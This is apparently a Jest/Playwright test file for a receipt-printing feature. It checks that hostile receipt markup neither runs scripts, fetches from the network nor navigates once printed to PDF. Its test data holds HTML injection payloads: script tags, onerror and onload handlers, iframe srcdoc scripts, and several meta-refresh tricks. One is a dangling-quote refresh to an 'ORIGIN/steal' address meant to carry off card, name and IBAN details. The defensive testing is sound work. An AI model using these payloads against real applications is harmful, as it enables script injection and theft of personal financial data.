/**
 * @jest-environment node
 */
// Receipts that try to run code or reach the network, printed through the system print path in
// a real renderer: nothing runs, nothing is fetched, and a document comes out all the same.
import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import { chromium, type Browser } from 'playwright-core';

import { closeChromium, findChromium } from '../../../../tools/chromiumPdf';
import { receiptDocument } from '../../../receipt/receiptDocument';
import { SystemPrintFallback } from '../../../receipt/systemPrintFallback';
import { printableHtml } from '../printableHtml';
import { getSystemPrintService } from '../systemPrintService';
import { ChromiumPrintService } from '../testing/chromiumPrintService';
import { startHitCounter, type HitCounter } from '../../../../tools/testing/hitCounter';
import { describeWithRenderer } from '../../../../tools/testing/rendererTests';
import { a4TwoCentimetres } from '../testing/paperFormats';

jest.mock('../systemPrintService', () => ({ getSystemPrintService: jest.fn() }));
// A 1 MB receipt takes Chromium some 30 s to lay out as a PDF.
jest.setTimeout(120_000);

const chromiumPath = findChromium();
const describeRendered = describeWithRenderer('the hostile receipt tests');

const a4 = a4TwoCentimetres;

// Markers that only appear in the output when something ran or something was fetched.
const Ran = /SCRIPT-RAN|HANDLER-RAN|FRAME-RAN|MARKER-FROM-NETWORK/;

// The pages of a PDF and the text of its first two, read with poppler (a 1 MB receipt makes
// far more text than a whole-document read should hold).
function readBack(pdf: Uint8Array): { pages: number; text: string } {
  const dir = mkdtempSync(path.join(tmpdir(), 'hostile-receipt-'));
  try {
    const file = path.join(dir, 'receipt.pdf');
    writeFileSync(file, pdf);
    const info = execFileSync('pdfinfo', [file], { encoding: 'utf8' });
    const text = execFileSync('pdftotext', ['-f', '1', '-l', '2', '-layout', file, '-'], {
      encoding: 'utf8',
    });
    return { pages: Number(/Pages:\s+(\d+)/.exec(info)?.[1] ?? 0), text };
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
}

// ORIGIN stands for the address of a server on this machine that counts every request.
const hostileReceipts: [string, string, string][] = [
  [
    'an inline and a remote <script>',
    `Bon 1<script>document.write("SCRIPT-RAN")</script><script src="ORIGIN/s.js"></script>`,
    'Bon 1',
  ],
  [
    'an <img src="http://..."> with an error handler',
    `Bon 2 <img src="ORIGIN/logo.png" onerror="document.write('HANDLER-RAN')"> eind`,
    'Bon 2',
  ],
  [
    'an <iframe> of a remote page and one with a script of its own',
    `Bon 3<iframe src="ORIGIN/frame"></iframe>` +
      `<iframe srcdoc="<script>parent.document.write('FRAME-RAN')</script>"></iframe>`,
    'Bon 3',
  ],
  [
    'an <svg> with an onload handler and a remote image',
    `Bon 4<svg onload="document.write('HANDLER-RAN')"><image href="ORIGIN/i.svg"/></svg>`,
    'Bon 4',
  ],
  [
    'a remote style sheet, font and background',
    `<style>@import url(ORIGIN/a.css); @font-face{font-family:x;src:url(ORIGIN/f.woff)}` +
      `</style><span style="font-family:x;background:url(ORIGIN/bg.png)">Bon 5</span>`,
    'Bon 5',
  ],
  ['an unclosed tag', 'Bon 6\nTotaal 12,50\n<b class="x', 'Bon 6'],
  ['an unclosed comment', 'Bon 7\n<!-- Totaal 12,50', 'Bon 7'],
  ['an unclosed <script>', 'Bon 8\n<script>document.write("SCRIPT-RAN")', 'Bon 8'],
  [
    'a 1 MB text',
    'Bon 9\n' + 'Koffie          2,50 <i>€</i> & <img src=x onerror=alert(1)>\n'.repeat(16_000),
    'Bon 9',
  ],
];

// Receipts whose markup would navigate the document, move its base address or load something:
// the policy has no rule for navigation, so only the receipt document's own step holds them.
// In the first one, the quote of the refresh's address closes only at the footer's quote (and the
// tag at its ">"), so the address carries the rest of the receipt. (With a "<" in it as well,
// Chromium would refuse an address that has line breaks.)
const PrivateTail = 'Kaart **** 4242\nNaam J. de Vries\nIBAN NL91ABNA0417164300\nTotaal 8,20';
const Footer = '\nBedankt, "tot ziens" -> volgende keer';
const navigatingReceipts: [string, string, string][] = [
  [
    'a refresh whose unclosed quote takes the rest of the receipt',
    `Bon 10\n<meta http-equiv="refresh" content="0;url=ORIGIN/steal?d=\n${PrivateTail}${Footer}`,
    'IBAN NL91ABNA0417164300',
  ],
  [
    'a refresh in capitals without quotes',
    'Bon 11<META HTTP-EQUIV=REFRESH CONTENT=0;URL=ORIGIN/r>',
    'Bon 11',
  ],
  [
    'a refresh split by a line break',
    'Bon 12<meta\nhttp-equiv=refresh content="0;url=ORIGIN/r">',
    'Bon 12',
  ],
  [
    'a refresh split by a slash',
    'Bon 13<meta/http-equiv=refresh content="0;url=ORIGIN/r">',
    'Bon 13',
  ],
  [
    'a refresh inside <svg>',
    'Bon 14<svg><meta http-equiv=refresh content="0;url=ORIGIN/r"></svg>',
    'Bon 14',
  ],
  [
    'a refresh inside <math>',
    'Bon 15<math><meta http-equiv=refresh content="0;url=ORIGIN/r"></math>',
    'Bon 15',
  ],
  ['a refresh that reloads the document', 'Bon 16<meta http-equiv=refresh content=0>', 'Bon 16'],
  [
    'a base address and a relative image',
    'Bon 17<base href="ORIGIN/"><img src="rel.png">',
    'Bon 17',
  ],
  [
    'links that connect, prefetch and load a style sheet',
    'Bon 18<link rel=preconnect href=ORIGIN><link rel=dns-prefetch href=ORIGIN>' +
      '<LINK rel=prefetch href=ORIGIN/p><link/rel=stylesheet href=ORIGIN/s.css>',
    'Bon 18',
  ],
  [
    'a frame whose own document refreshes',
    `Bon 19<iframe srcdoc="<meta http-equiv=refresh content='0;url=ORIGIN/f'>"></iframe>`,
    'Bon 19',
  ],
];

describeRendered('a hostile receipt on the system print path', () => {
  let counter: HitCounter;
  let hits: string[];
  let origin: string;
  let service: ChromiumPrintService;

  beforeAll(async () => {
    counter = await startHitCounter(
      '<p>MARKER-FROM-NETWORK</p><script>document.write("SCRIPT-RAN")</script>',
      'text/html',
    );
    ({ hits, origin } = counter);
    service = new ChromiumPrintService();
    jest.mocked(getSystemPrintService).mockReturnValue(service);
  });

  beforeEach(() => {
    hits.length = 0;
  });

  afterAll(async () => {
    await closeChromium();
    await counter.close();
  });

  it.each([...hostileReceipts, ...navigatingReceipts])(
    '%s: prints, runs nothing, fetches nothing',
    async (_name, html, visible) => {
      const text = html.replaceAll('ORIGIN', origin);
      const before = service.printed.length;
      await SystemPrintFallback(text);
      expect(service.printed).toHaveLength(before + 1);
      const { document } = service.printed[before];
      expect(Buffer.from(document.subarray(0, 5)).toString('latin1')).toBe('%PDF-');
      const { pages, text: printed } = readBack(document);
      expect(pages).toBeGreaterThan(0);
      expect(printed).toContain(visible);
      expect(printed).not.toMatch(Ran);
      expect(hits).toEqual([]);
    },
  );

  describe('in a renderer that runs scripts and loads from the network', () => {
    // Like the web view behind the app's own conversion: only the wrapper's policy holds back
    // the receipt.
    let browser: Browser;
    beforeAll(async () => {
      browser = await chromium.launch({ executablePath: chromiumPath ?? undefined });
    });
    afterAll(() => browser.close());

    // The receipt document in a page, as the app's conversion makes it, and the page's PDF once
    // a refresh of the document would have had its time to fire.
    async function renderInPage(document: string) {
      const page = await browser.newPage();
      try {
        const navigations: string[] = [];
        page.on('framenavigated', (frame) => {
          if (frame === page.mainFrame()) navigations.push(frame.url());
        });
        await page.setContent(document);
        await page.waitForTimeout(500);
        const pdf = await page.pdf({ width: `${a4.width / 72}in`, height: `${a4.height / 72}in` });
        return { navigations, url: page.url(), ...readBack(new Uint8Array(pdf)) };
      } finally {
        await page.close();
      }
    }

    it.each([...hostileReceipts, ...navigatingReceipts])(
      '%s: runs nothing, fetches nothing, stays on the document',
      async (_name, html, visible) => {
        const text = html.replaceAll('ORIGIN', origin);
        const rendered = await renderInPage(printableHtml(receiptDocument(text), a4));
        expect(rendered.pages).toBeGreaterThan(0);
        expect(rendered.text).toContain(visible);
        expect(rendered.text).not.toMatch(Ran);
        expect(hits).toEqual([]);
        expect(rendered.navigations).toEqual([]);
        expect(rendered.url).toBe('about:blank');
      },
    );

    it('prints the whole receipt that a refresh would have carried off, its tag as text', async () => {
      const [, html] = navigatingReceipts[0];
      const rendered = await renderInPage(
        printableHtml(receiptDocument(html.replaceAll('ORIGIN', origin)), a4),
      );
      const lines = [
        'Bon 10',
        '<meta http-equiv="refresh"',
        ...PrivateTail.split('\n'),
        '-> volgende keer',
      ];
      for (const line of lines) {
        expect(rendered.text).toContain(line);
      }
    });

    it.each(navigatingReceipts.slice(0, 6))(
      'without that step, %s does navigate, despite the policy',
      async (_name, html) => {
        const page = await browser.newPage();
        try {
          await page.setContent(
            printableHtml('<pre>' + html.replaceAll('ORIGIN', origin) + '</pre>', a4),
          );
          await page.waitForURL((url) => url.href.startsWith(origin));
          expect(hits.length).toBeGreaterThan(0);
        } finally {
          await page.close();
        }
      },
    );
  });
});
